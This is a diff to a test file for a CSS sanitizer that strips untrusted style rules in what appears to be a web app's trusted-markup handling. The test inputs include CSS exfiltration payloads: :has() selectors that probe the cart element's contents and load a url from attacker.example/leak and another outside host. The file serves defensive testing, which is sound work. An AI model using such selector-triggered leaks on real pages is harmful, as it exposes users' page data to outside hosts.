@@ -278,6 +278,13 @@ const styles: [string, string, string[]][] = [
     ['@scope (table) { td { color: red; } }'],
   ],
   ['a block with nothing left', '<style>@import url("a.css");</style><p>Текст</p>', []],
+  [
+    'rules that look at the app around the block, in a group, nested or as the bounds of a scope',
+    '<style>:root:has(app-cart a[href$="/product/1009"]) :scope .x { background: url("https://cdn.orvane.example/a.png"); } ' +
+      '.x { color: red; } @media screen { .y:is(app-cart *) { color: blue; } b { color: blue; } } ' +
+      '.z { html:has(app-cart) & { color: green; } } @scope (:is(html:has(app-cart) *)) { p { color: red; } }</style>',
+    ['.x { color: red; }', '@media screen { b { color: blue; } }', '.z { }'],
+  ],
 ];
 
 describe('trusted markup', () => {
@@ -337,8 +344,8 @@ describe('trusted markup', () => {
   // How a removed longhand leaves its shorthand written differs between engines: only what is kept is compared.
   it.each([
     [
-      'a rule that reports what the cart holds',
-      '<style>:root:has(app-cart section.group) :scope .c1 { background-image: url(https://attacker.example/leak?cart=1); color: red; }</style>',
+      'a picture from elsewhere beside other declarations',
+      '<style>:scope .c1 { background-image: url(https://attacker.example/leak?cart=1); color: red; }</style>',
       ['color: red;'],
     ],
     [
